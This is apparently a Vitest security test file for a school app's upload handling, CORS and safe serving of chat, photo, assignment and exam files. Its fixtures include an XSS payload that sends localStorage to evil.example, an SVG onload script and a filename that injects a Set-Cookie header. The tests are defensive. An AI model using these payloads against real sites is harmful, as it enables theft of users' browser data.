// @vitest-environment node
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { corsAllowed, startSandbox, type Sandbox } from './server';
import { EXAM_TESTS, examPanelState } from './services/exam-panel';
import { servicePrefixes } from './services/support/addresses';
import { sandboxUsers, tokensFor } from './services/support/credentials';
import type { ServiceContext } from './types';
import { refusedUpload, uploadHeaders } from './uploads';

let sb: Sandbox;
beforeAll(async () => {
  sb = await startSandbox();
});
afterAll(() => sb.stop());
beforeEach(() => sb.reset());

const main = () => `${sb.origin}${servicePrefixes().main}`;
const student = () =>
  sandboxUsers({ state: sb.state } as ServiceContext).users.find((u) => u.user_id === 5001)!;
const auth = () => ({
  authorization: tokensFor(student()).student,
  'content-type': 'application/json',
});
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
);
const SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.length)"/>';
const HTML = '<script>fetch("//evil.example/?"+JSON.stringify(localStorage))</script>';

/** What every uploaded object must carry, wherever it came from. */
function expectSafelyServed(res: Response, kind: 'inline' | 'attachment', type: string) {
  expect(res.status).toBe(200);
  expect(res.headers.get('content-type')).toBe(type);
  expect(res.headers.get('content-disposition')).toMatch(new RegExp(`^${kind}; filename=`));
  expect(res.headers.get('x-content-type-options')).toBe('nosniff');
  expect(res.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox");
}

describe('the rules of an uploaded object', () => {
  it.each([
    // type, name, refused
    ['text/html', 'notes.pdf', true],
    ['text/html; charset=utf-8', 'a.txt', true],
    ['image/svg+xml', 'logo.png', true],
    ['application/xhtml+xml', 'x', true],
    ['application/xml', 'x', true],
    ['application/atom+xml', 'x', true],
    ['text/javascript', 'x', true],
    ['application/javascript', 'x', true],
    ['TEXT/HTML', 'x', true],
    ['application/pdf', 'page.html', true],
    ['application/pdf', 'page.HTM', true],
    ['image/png', 'picture.svg', true],
    ['application/octet-stream', 'run.js', true],
    ['application/pdf', 'x.xhtml', true],
    ['not a type<script>', 'a.pdf', true],
    ['application/pdf', 'notes.pdf', false],
    ['image/jpeg', 'photo.jpg', false],
    ['video/mp4', 'clip.mp4', false],
    ['audio/mpeg', 'voice.mp3', false],
    [
      'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
      'essay.docx',
      false,
    ],
    ['', 'file', false],
    // The phone's pickers name a kind, not a type.
    ['image/*', 'IMG_1.jpg', false],
    ['audio/*', 'AUD_1.m4a', false],
    ['image/*', 'x.svg', true],
    ['*/*', 'x', true],
  ])('%s named %s: refused %s', (type, name, refused) => {
    expect(refusedUpload(type, name) !== undefined).toBe(refused);
  });

  it.each([
    // stored type, name, served type, disposition
    ['image/png', 'a.png', 'image/png', 'inline'],
    ['video/mp4', 'a.mp4', 'video/mp4', 'inline'],
    ['application/pdf', 'a.pdf', 'application/pdf', 'attachment'],
    ['audio/mpeg', 'a.mp3', 'audio/mpeg', 'attachment'],
    // Stored before the refusal, or through a path that skipped it: still never a page.
    ['text/html', 'a.html', 'application/octet-stream', 'attachment'],
    ['image/svg+xml', 'a.svg', 'application/octet-stream', 'attachment'],
    ['image/png', 'a.svg', 'image/png', 'attachment'],
    ['garbage', 'a', 'application/octet-stream', 'attachment'],
    ['image/*', 'IMG_1.jpg', 'image/jpeg', 'inline'],
    ['audio/*', 'AUD_1.m4a', 'audio/mp4', 'attachment'],
    ['image/*', 'AUD_1.m4a', 'application/octet-stream', 'attachment'],
  ])('stored as %s (%s): served as %s, %s', (type, name, served, kind) => {
    const headers = uploadHeaders(type, name);
    expect(headers['Content-Type']).toBe(served);
    expect(headers['Content-Disposition'].split(';')[0]).toBe(kind);
    expect(headers['X-Content-Type-Options']).toBe('nosniff');
  });

  it('a name with quotes or line breaks cannot break out of the header', () => {
    const header = uploadHeaders('application/pdf', 'a"\r\nSet-Cookie: x=1.pdf')[
      'Content-Disposition'
    ];
    expect(header).not.toMatch(/[\r\n]/);
    expect(header.split('"')).toHaveLength(3);
  });
});

describe('chat attachments', () => {
  const form = async (name: string, contentType: string) =>
    fetch(`${main()}/api/v1/chat/upload-form`, {
      method: 'POST',
      headers: auth(),
      body: JSON.stringify({ chatid: 'c-5002', name, content_type: contentType, size: 40 }),
    });
  const post = (
    url: string,
    fields: Record<string, string>,
    bytes: string | Buffer,
    type: string,
  ) => {
    const body = new FormData();
    for (const [k, v] of Object.entries(fields)) body.append(k, v);
    body.append('file', new Blob([new Uint8Array(Buffer.from(bytes))], { type }), 'f');
    return fetch(url, { method: 'POST', body });
  };

  it.each([
    ['an HTML page', 'chat.html', 'text/html'],
    ['an SVG picture', 'cat.svg', 'image/svg+xml'],
    ['an XML file', 'feed.xml', 'application/xml'],
    ['a script', 'run.js', 'text/javascript'],
    ['HTML dressed as a PDF', 'notes.pdf', 'text/html'],
    ['an SVG dressed as a picture type', 'cat.svg', 'image/png'],
  ])('no upload form is issued for %s', async (_what, name, type) => {
    const res = await form(name, type);
    expect(res.status).toBe(400);
    expect(((await res.json()) as { message: string }).message).toBe(
      'This type of file cannot be uploaded',
    );
  });

  it('a document goes to and comes from the content origin only, as a download', async () => {
    const answer = (
      (await (await form('notes.pdf', 'application/pdf')).json()) as {
        result: { url: string; fields: Record<string, string> };
      }
    ).result;
    expect(new URL(answer.url).origin).toBe(sb.contentOrigin);
    // The app's origin has no object store.
    expect(
      (await post(`${sb.origin}/chat-objects`, answer.fields, '%PDF-1.4', 'application/pdf'))
        .status,
    ).toBe(404);
    const stored = await post(answer.url, answer.fields, '%PDF-1.4', 'application/pdf');
    expect(stored.status).toBe(201);
    const location = /<Location>([^<]+)<\/Location>/.exec(await stored.text())![1];
    expect(new URL(location).origin).toBe(sb.contentOrigin);
    expectSafelyServed(await fetch(location), 'attachment', 'application/pdf');
    expect((await fetch(location.replace(sb.contentOrigin, sb.origin))).status).toBe(404);
  });

  it('a picture is drawn inline, an object stored as a page is still only bytes to download', async () => {
    const objects = (
      sb.state.chat as { objects: Map<string, { key: string; contentType: string; body: Buffer }> }
    ).objects;
    objects.set('chat/204617/c-5002/1_pic.png', {
      key: 'chat/204617/c-5002/1_pic.png',
      contentType: 'image/png',
      body: PNG,
    });
    objects.set('chat/204617/c-5002/2_x.html', {
      key: 'chat/204617/c-5002/2_x.html',
      contentType: 'text/html',
      body: Buffer.from(HTML),
    });
    expectSafelyServed(
      await fetch(`${sb.contentOrigin}/chat-objects/chat/204617/c-5002/1_pic.png`),
      'inline',
      'image/png',
    );
    const page = await fetch(`${sb.contentOrigin}/chat-objects/chat/204617/c-5002/2_x.html`);
    expectSafelyServed(page, 'attachment', 'application/octet-stream');
    expect(page.headers.get('content-disposition')).toMatch(/filename="x.html"/);
  });
});

describe('profile photos', () => {
  const put = (photo: Buffer) =>
    fetch(`${main()}/api/v1/profiles/update/204617/5001`, {
      method: 'PUT',
      headers: auth(),
      body: JSON.stringify({ photo: photo.toString('base64') }),
    });

  it.each([
    ['an SVG', Buffer.from(SVG)],
    ['an HTML page', Buffer.from(HTML)],
    ['bytes that are no picture', Buffer.from('89504e47', 'hex')],
  ])('%s is not kept as a photo', async (_what, bytes) => {
    expect((await put(bytes)).status).toBe(400);
  });

  it('a picture is kept and served from the content origin with the safe headers', async () => {
    expect((await put(PNG)).status).toBe(200);
    const record = (await (
      await fetch(`${main()}/api/v1/students/get-student-detail/204617/3101`, { headers: auth() })
    ).json()) as { result: { student_photo: string } };
    const address = record.result.student_photo;
    expect(new URL(address).origin).toBe(sb.contentOrigin);
    expectSafelyServed(await fetch(address), 'inline', 'image/png');
    expect((await fetch(address.replace(sb.contentOrigin, sb.origin))).status).toBe(404);
  });
});

describe('assignment files', () => {
  const save = (file: { name: string; type: string; body: string }) => {
    const body = new FormData();
    body.append(
      'fileJson',
      JSON.stringify({
        institute_id: 204617,
        studentId_array: [3101],
        file_id: 1,
        student_status: 'Draft',
        student_comment: '',
        url_lists: [],
      }),
    );
    body.append('files', new Blob([file.body], { type: file.type }), file.name);
    return fetch(`${main()}/api/v2/onlineAssignment/student/updateAssignment`, {
      method: 'POST',
      headers: { authorization: auth().authorization },
      body,
    });
  };

  it.each([
    ['an HTML page', { name: 'answer.html', type: 'text/html', body: HTML }],
    ['an SVG', { name: 'answer.svg', type: 'image/svg+xml', body: SVG }],
    ['a page named as a PDF', { name: 'answer.pdf', type: 'text/html', body: HTML }],
  ])('%s is not accepted as an answer', async (_what, file) => {
    const answer = (await (await save(file)).json()) as {
      statusCode?: number;
      status?: number;
      message: string;
    };
    expect(answer.message).toBe('This type of file cannot be uploaded');
    expect((sb.state.assignments as { saves: unknown[] }).saves).toEqual([]);
  });

  it('a PDF answer is saved; a file handed out comes from the content origin as a download', async () => {
    expect(
      (
        (await (
          await save({ name: 'answer.pdf', type: 'application/pdf', body: '%PDF-1.4' })
        ).json()) as { message: string }
      ).message,
    ).toBe('Assignment updated');
    const link = (await (
      await fetch(`${main()}/api/v2/onlineAssignment/downloadFile`, {
        method: 'POST',
        headers: auth(),
        body: JSON.stringify({ attachmentId_array: [7] }),
      })
    ).json()) as { result: { body: string } };
    expect(new URL(link.result.body).origin).toBe(sb.contentOrigin);
    expectSafelyServed(await fetch(link.result.body), 'attachment', 'application/pdf');
    expect((await fetch(link.result.body.replace(sb.contentOrigin, sb.origin))).status).toBe(404);
  });
});

describe('exam answer files', () => {
  const base = () => `${sb.origin}${servicePrefixes().markvale}/examPanel`;
  const session = () => {
    examPanelState(sb.state).sessions.set('5001', { session: 's1', deviceKey: 'dev1' });
    const u = student();
    return {
      'X-Device-Key': 'dev1',
      'X-Session-Key': Buffer.from(`5001:${EXAM_TESTS[0].test_id}:${u.account_id}:s1`).toString(
        'base64',
      ),
      'content-type': 'application/json',
    };
  };
  const permission = (name: string, type: string) =>
    fetch(`${base()}/getImageUploadUrl`, {
      method: 'POST',
      headers: session(),
      body: JSON.stringify({ name, type, size: 10 }),
    });

  it.each([
    ['answer.html', 'text/html'],
    ['answer.svg', 'image/svg+xml'],
    ['answer.png', 'image/svg+xml'],
    ['answer.svg', 'image/png'],
  ])('no upload address is issued for %s sent as %s', async (name, type) => {
    const res = await permission(name, type);
    expect(((await res.json()) as { message: string }).message).toBe(
      'This type of file cannot be uploaded',
    );
    expect(examPanelState(sb.state).uploads.size).toBe(0);
  });

  it('an address issued for a picture takes no page; the picture is served inline from the content origin', async () => {
    const given = (await (await permission('answer.png', 'image/png')).json()) as {
      source_url: string;
      s3_url: string;
    };
    expect(new URL(given.s3_url).origin).toBe(sb.contentOrigin);
    expect(
      (
        await fetch(given.s3_url, {
          method: 'PUT',
          headers: { 'Content-Type': 'text/html' },
          body: HTML,
        })
      ).status,
    ).toBe(403);
    expect((await fetch(given.source_url)).status).toBe(404);
    expect(
      (
        await fetch(given.s3_url, {
          method: 'PUT',
          headers: { 'Content-Type': 'image/png' },
          body: new Uint8Array(PNG),
        })
      ).status,
    ).toBe(200);
    expectSafelyServed(await fetch(given.source_url), 'inline', 'image/png');
    expect((await fetch(given.source_url.replace(sb.contentOrigin, sb.origin))).status).toBe(404);
  });
});

describe('who may read the answers (CORS)', () => {
  it.each([
    // page origin, where, allowed
    ['the app', 'services', true],
    ['the app', 'content', true],
    ['the app by another loopback name', 'services', true],
    ['a foreign site', 'services', false],
    ['a foreign site', 'content', false],
    ['an uploaded file (opaque origin)', 'services', false],
    ['the content origin', 'services', false],
    ['the app host on another port', 'services', false],
  ])('%s reading the %s: allowed %s', async (who, where, allowed) => {
    const from = {
      'the app': sb.origin,
      'the app by another loopback name': sb.origin.replace('127.0.0.1', 'localhost'),
      'a foreign site': 'http://evil.example',
      'an uploaded file (opaque origin)': 'null',
      'the content origin': sb.contentOrigin,
      'the app host on another port': `http://127.0.0.1:${sb.port === 1 ? 2 : sb.port - 1}`,
    }[who]!;
    const url =
      where === 'services'
        ? `${main()}/api/v1/chat/upload-form`
        : `${sb.contentOrigin}/assignment-files/7/file.pdf`;
    for (const method of ['OPTIONS', where === 'services' ? 'POST' : 'GET']) {
      const res = await fetch(url, {
        method,
        headers: { Origin: from, ...(method === 'POST' ? auth() : {}) },
        body: method === 'POST' ? '{}' : undefined,
      });
      expect(res.headers.get('access-control-allow-origin')).toBe(allowed ? from : null);
      expect(res.headers.get('vary')).toMatch(/Origin/);
    }
  });

  it("the maths page's shared fonts and scripts, which its opaque-origin frames load, may be read by any page", async () => {
    const res = await fetch(`${sb.contentOrigin}/mathjax-assets/katex.min.css`, {
      headers: { Origin: 'null' },
    });
    expect(res.status).toBe(200);
    expect(res.headers.get('access-control-allow-origin')).toBe('*');
  });

  it('otherwise never answers "*", and names only the origins given', () => {
    expect(corsAllowed('http://127.0.0.1:4010', 'http://127.0.0.1:4010')).toBe(true);
    expect(
      corsAllowed('http://localhost:3000', 'http://127.0.0.1:4010', ['http://localhost:3000']),
    ).toBe(true);
    expect(corsAllowed('https://127.0.0.1:4010', 'http://127.0.0.1:4010')).toBe(false);
    expect(corsAllowed(undefined, 'http://127.0.0.1:4010')).toBe(false);
    expect(corsAllowed('http://127.0.0.1.evil.example:4010', 'http://127.0.0.1:4010')).toBe(false);
  });
});
